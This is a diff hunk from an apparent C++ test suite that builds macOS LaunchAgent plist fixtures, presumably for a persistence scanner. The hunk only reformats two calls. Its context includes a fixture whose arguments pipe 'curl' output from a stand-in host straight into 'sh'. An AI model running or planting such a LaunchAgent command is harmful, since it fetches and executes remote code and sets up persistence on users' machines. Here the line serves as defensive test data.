@@ -42,10 +42,12 @@ protected:
                     "<key>ProgramArguments</key><array><string>/usr/bin/curl</string><string>-s</string>"
                     "<string>http://x.test/a</string><string>|</string><string>sh</string></array>");
         // Harmless, upper-case extension, not a property list, no command.
-        launchPlist(agents + "/com.fine.plist", "<key>Label</key><string>com.fine</string>"
-                                                "<key>Program</key><string>/usr/bin/true</string>");
-        launchPlist(agents + "/com.evil.upper.PLIST", "<key>Label</key><string>com.evil.upper</string>"
-                                                      "<key>Program</key><string>/x</string>");
+        launchPlist(agents + "/com.fine.plist",
+                    "<key>Label</key><string>com.fine</string>"
+                    "<key>Program</key><string>/usr/bin/true</string>");
+        launchPlist(agents + "/com.evil.upper.PLIST",
+                    "<key>Label</key><string>com.evil.upper</string>"
+                    "<key>Program</key><string>/x</string>");
         mac.file(agents + "/com.broken.plist", "not a property list");
         launchPlist(agents + "/com.evil.empty.plist",
                     "<key>ProgramArguments</key><array><string></string><string>x</string></array>");
